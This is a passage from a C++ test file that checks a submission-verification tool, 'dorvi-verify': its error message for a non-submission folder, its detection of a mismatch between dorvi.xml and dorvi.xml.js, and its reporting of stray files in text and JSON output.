    bool content = false, title = false;
    for (const TJson& difference : d["differences"].Array) {
      content = content || difference.String == "content";
      title = title || difference.String == "title";
    }
    EXPECT_TRUE(!content || title) << d["id"].String;
  }
}

// The messages: a folder above a submission names it, dorvi.xml.js says where it
// differs, and the stray files are counted in the summary and listed in the JSON.
TEST_F(ReceiverCheck, MessagesNameWhatIsMeant) {
  const std::string program = ProgramPath("dorvi-verify");
  const std::string version = CopyOfSubmission();
  const std::string dossier = fs::path(version).parent_path().parent_path().string() + "/";
  const std::string destination = fs::path(dossier).parent_path().parent_path().string() + "/";
  for (const std::string& above : {dossier, destination}) {
    const TRunResult r = RunProgram({program, above}, *Home);
    EXPECT_EQ(r.ExitStatus, 2);
    EXPECT_EQ(r.Err, "dorvi-verify: '" + above + "' is not a submission: it holds no dorvi.xml; did you mean '" +
                         version + "'?\n");
  }

  const TXmlElement document = [] {
    for (const TXmlElement& e : Elements())
      if (e.Name == "document") return e;
    return TXmlElement{};
  }();
  std::string xml = ReadFile(version + "dorvi.xml");
  const size_t at = xml.find(" id=\"" + document.Attributes.at("id") + "\"");
  const int line = 1 + static_cast<int>(std::count(xml.begin(), xml.begin() + static_cast<long>(at), '\n'));
  SetAttributeOf(xml, document.Attributes.at("id"), "title", "Edited by hand");
  WriteFile(version + "dorvi.xml", xml);
  WriteViewerParts(version, xml);  // only dorvi.xml.js is left as it was
  WriteFile(version + "standard/notes.txt", "x");
  WriteFile(version + "utils/extra.js", "x");
  TRunResult r = RunProgram({program, "--json", "-", version}, *Home);
  EXPECT_EQ(r.ExitStatus, 1);
  const std::string shown = "<document id=\"" + document.Attributes.at("id") + "\" title=\"";
  EXPECT_NE(r.Err.find("problem: dorvi.xml.js [" + document.Attributes.at("id") +
                       "]: does not hold the text of dorvi.xml: they differ first on line " + std::to_string(line) +
                       ", where dorvi.xml holds '" + shown + "Edited by hand"),
            std::string::npos)
      << r.Err;
  EXPECT_NE(r.Err.find("' and dorvi.xml.js holds '" + shown + document.Attributes.at("title").substr(0, 5)),
            std::string::npos)
      << r.Err;
  EXPECT_NE(r.Err.find("; the viewer shows what dorvi.xml.js holds\n"), std::string::npos) << r.Err;
  EXPECT_NE(r.Err.find("warning: standard/notes.txt: is not referenced by dorvi.xml\n"
                       "warning: utils/extra.js: is not referenced by dorvi.xml\n"),
            std::string::npos)
      << r.Err;
  // Two stray files, two merged duplicates' PDFs.
  EXPECT_NE(r.Err.find("1 problem, 2 warnings, 2 notes in "), std::string::npos) << r.Err;
  EXPECT_NE(r.Err.find(" files (4 not referenced by dorvi.xml)\n"), std::string::npos) << r.Err;
  const std::optional<TJson> json = ParseJson(r.Out);
  ASSERT_TRUE(json) << r.Out;
  std::vector<std::string> strays;
  for (const TJson& s : (*json)["stray_files"].Array) strays.push_back(s.String);
  EXPECT_EQ(strays.size(), 4u);
  EXPECT_TRUE(std::count(strays.begin(), strays.end(), "standard/notes.txt") == 1 &&
              std::count(strays.begin(), strays.end(), "utils/extra.js") == 1);
  EXPECT_EQ((*json)["notes"].Number, 2);
}

}  // namespace
